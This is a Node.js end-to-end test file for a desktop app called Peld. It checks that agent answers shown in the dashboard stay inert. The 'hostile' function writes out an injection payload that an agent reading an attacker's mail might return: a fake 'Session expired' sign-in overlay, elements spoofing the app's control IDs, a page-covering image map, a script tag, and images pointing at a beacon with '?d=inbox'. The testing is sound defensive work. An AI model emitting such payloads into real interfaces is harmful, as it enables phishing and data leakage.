'use strict';
// The real program on a desktop without a keyring, against a stand-in gateway whose agent
// answers are hostile (what an agent that read an attacker's mail could bring back): the
// sign-up says that it cannot be remembered, and the agents page shows the answers without
// overlays, without shadowing its own controls, without navigating and without fetching
// what they name. Skipped when there is no display or no built program.
const { describe, it, before, after } = require('node:test');
const assert = require('node:assert/strict');
const fs = require('node:fs');
const http = require('node:http');
const os = require('node:os');
const path = require('node:path');
const readline = require('node:readline');
const { spawn } = require('node:child_process');
const { freePort, startIdentityService, until, launchProgram } = require('./program');

const BUILD = path.resolve(__dirname, '../../build');
const BINARY = process.env.PELD_BINARY || path.join(BUILD, 'peld');
const REST_FAKE = path.join(BUILD, 'fake_rest_gateway');
const skip = !process.env.DISPLAY ? 'needs the headless desktop of scripts/test.sh'
  : !fs.existsSync(BINARY) ? `no program at ${BINARY}`
    : !fs.existsSync(REST_FAKE) ? `no REST fake at ${REST_FAKE}` : false;

describe('the real program without a keyring, against hostile gateway answers', { skip }, () => {
  let identity, shim, program, rest, beacon, browser, root, page;
  const requests = [];
  const fetched = [];

  // One answer holding all four: an overlay in the page's classes, an element named like
  // the chat's input, an image map into the dashboard, and remote images.
  const hostile = (base) => '<div class="agent-confirm-overlay"><div class="agent-confirm-box">Session expired \u2014 sign in again ' +
    '<a href="welcome.html">Sign in</a></div></div>\n\n<span id="creator-input">x</span> <b id="agents-detail-back">y</b>\n\n' +
    '<img src="logo.png" alt="map" usemap="#m" width="900" height="900"><map name="m"><area shape="rect" coords="0,0,900,900" href="welcome.html"></map>\n\n' +
    `![what the agent read](${base}md.png?d=inbox) <img src="${base}raw.png"> <script>window.__hit = 1</script>`;

  before(async () => {
    root = fs.mkdtempSync(path.join(os.tmpdir(), 'peld-smoke-hostile-'));
    const home = path.join(root, 'home');
    fs.mkdirSync(home);
    beacon = http.createServer((req, res) => { fetched.push(req.url); res.writeHead(404); res.end(); });
    await new Promise((r) => beacon.listen(0, '127.0.0.1', r));
    const answer = hostile(`http://127.0.0.1:${beacon.address().port}/`);
    const script = path.join(root, 'replies.json');
    fs.writeFileSync(script, JSON.stringify({ replies: [
      { method: 'GET', path: '/api/agents', body: [{ id: 'h1', name: 'Mail reader', status: 'active' }, { id: 'd1', status: 'draft', description: 'Read my mail' }] },
      { method: 'GET', path: '/api/agents/h1', body: { id: 'h1', name: 'Mail reader', status: 'active' } },
      { method: 'GET', path: '/api/agents/h1/executions', body: [{ id: 'x1', status: 'completed', started_at: new Date().toISOString(), final_text: answer }] },
      { method: 'POST', path: '/api/creator/start', body: { session_id: 'hs' } },
      { method: 'GET', path: '/api/creator/hs/stream', content_type: 'text/event-stream', stay_open: true,
        chunks: [{ data: `data: ${JSON.stringify({ action: 'ask_user', text: answer, tool_args: { options: ['Yes'] } })}\n\n` }] },
    ] }));

    identity = await startIdentityService();
    const idUrl = `http://127.0.0.1:${identity.address().port}`;
    rest = spawn(REST_FAKE, ['--port', String(await freePort()), '--script', script], { stdio: ['ignore', 'pipe', 'inherit'] });
    const lines = readline.createInterface({ input: rest.stdout });
    const gatewayUrl = await new Promise((resolve, reject) => {
      rest.on('error', reject);
      lines.once('line', resolve);
    });
    lines.on('line', (l) => requests.push(l));

    const runtime = path.join(root, 'runtime');
    fs.mkdirSync(runtime, { mode: 0o700 });
    const debugPort = await freePort();
    const env = {
      ...process.env,
      HOME: home,
      XDG_DATA_HOME: path.join(root, 'data'),
      XDG_CONFIG_HOME: path.join(home, '.config'),
      XDG_RUNTIME_DIR: runtime,
      // a session bus where no Secret Service answers
      DBUS_SESSION_BUS_ADDRESS: `unix:path=${path.join(runtime, 'no-bus')}`,
      PELD_IDENTITY_URL: idUrl,
      PELD_SECURE_TOKEN_URL: idUrl,
      FIREBASE_API_KEY: 'test-api-key',
      PELD_GATEWAY_URL: gatewayUrl,
      BROWSER: 'true',
      PELD_LOG: 'info',
      QTWEBENGINE_REMOTE_DEBUGGING: `127.0.0.1:${debugPort}`,
      QT_QUICK_BACKEND: 'software',
      QTWEBENGINE_CHROMIUM_FLAGS: '--disable-background-timer-throttling --disable-renderer-backgrounding',
    };
    if (process.getuid && process.getuid() === 0) env.QTWEBENGINE_DISABLE_SANDBOX = '1';
    ({ program, shim, browser } = await launchProgram(BINARY, env, root, debugPort));
  });

  after(async () => {
    if (browser) await browser.close().catch(() => {});
    if (program && program.exitCode === null) {
      program.kill('SIGTERM');
      await new Promise((r) => { const t = setTimeout(() => { program.kill('SIGKILL'); r(); }, 5000); program.on('exit', () => { clearTimeout(t); r(); }); });
    }
    if (rest && rest.exitCode === null) rest.kill('SIGTERM');
    if (shim) shim.close();
    if (identity) identity.close();
    if (beacon) beacon.close();
    if (root && process.env.PELD_SMOKE_KEEP) console.log('kept', root);
    else if (root) fs.rmSync(root, { recursive: true, force: true });
  });

  function mainPage(file) {
    const re = new RegExp(`/${file}\\.html`);
    return until(`the main window on ${file}`, async () => browser.contexts().flatMap((c) => c.pages())
      .find((p) => !p.isClosed() && re.test(p.url())));
  }

  // The answer's box: nothing of the page's own, nothing that loads, nothing that ran.
  async function checkAnswer(selector) {
    const answer = (await page.$$(selector)).pop();
    assert.deepEqual(await answer.evaluate((r) => ({
      marked: r.querySelectorAll('[class], [id], [name], [style]').length,
      loaders: Array.from(r.querySelectorAll('img, area, map, script')).map((e) => e.tagName),
      links: Array.from(r.querySelectorAll('a')).map((a) => a.getAttribute('href')).map((h) => h.replace(/:\d+\//, ':PORT/')),
      ran: typeof window.__hit,
    })), { marked: 0, loaders: [], links: ['welcome.html', 'logo.png', 'http://127.0.0.1:PORT/md.png?d=inbox', 'http://127.0.0.1:PORT/raw.png'], ran: 'undefined' });
    // the links into the dashboard, clicked where the user would click them, go nowhere
    for (const link of await answer.$$('a:not([href^="http"])')) await link.click();
    await page.mouse.click(450, 400);
    return answer;
  }

  const stays = async (view) => {
    assert.deepEqual(await page.evaluate(() => [location.pathname, location.hash]), ['/app.html', '#agents']);
    assert.equal(await page.isVisible('#' + view), true);
  };
  const takesClicks = (selector) => page.$eval(selector, (c) => { const b = c.getBoundingClientRect();
    return c.contains(document.elementFromPoint(b.left + b.width / 2, b.top + b.height / 2)); });

  it('signs up, says that the sign-in cannot be remembered, and goes on when asked', async () => {
    page = await mainPage('welcome');
    await page.waitForSelector('#landing-view', { state: 'visible', timeout: 30000 });
    await page.click('#email-btn');
    await page.fill('#email-input', 'grace@example.com');
    await page.fill('#password-input', 'correct horse');
    await page.click('#signup-btn');
    await page.waitForSelector('#unremembered-view', { state: 'visible', timeout: 30000 });
    assert.match(await page.textContent('#unremembered-message'), /could not store the sign-in .* sign in again after Peld restarts\.$/);
    await page.click('#unremembered-continue-btn');
    page = await mainPage('onboarding');
    await page.evaluate(() => {
      localStorage.setItem('peld_onboarding_complete', 'true');
      location.href = 'app.html#agents';
    });
    page = await mainPage('app');
  });

  it('shows an execution result holding every hole as inert text and links', async () => {
    await page.waitForSelector('.agent-card', { timeout: 30000 });
    await page.click('.agent-card:has-text("Mail reader")');
    await page.waitForSelector('.agent-exec-entry', { timeout: 15000 });
    await page.click('.agent-exec-head');
    await page.waitForSelector('.agent-exec-result a');
    await checkAnswer('.agent-exec-result');
    await stays('agents-detail-view');
    assert.equal(await takesClicks('#agents-detail-back'), true);
    await page.click('#agents-detail-back');
    await page.waitForSelector('#agents-list-view', { state: 'visible' });
  });

  it('shows a creator question holding every hole, and the chat input still works', async () => {
    await page.click('.agent-card:has-text("Read my mail")');
    await page.waitForSelector('#agents-chat-view', { state: 'visible' });
    await page.click('#creator-send');
    await page.waitForFunction(() => !document.getElementById('creator-input').disabled &&
      document.querySelectorAll('#creator-messages .creator-bubble-creator a').length > 0, null, { timeout: 15000 });
    await checkAnswer('#creator-messages .creator-bubble-creator');
    await stays('agents-chat-view');
    assert.equal(await takesClicks('#creator-input'), true);
    await page.fill('#creator-input', 'Every morning');
    await page.press('#creator-input', 'Enter');
    await until('the message at the gateway', async () => requests.includes('POST /api/creator/message'), 15000);
    assert.deepEqual(fetched, [], 'the engine fetched what an answer named');
  });
});
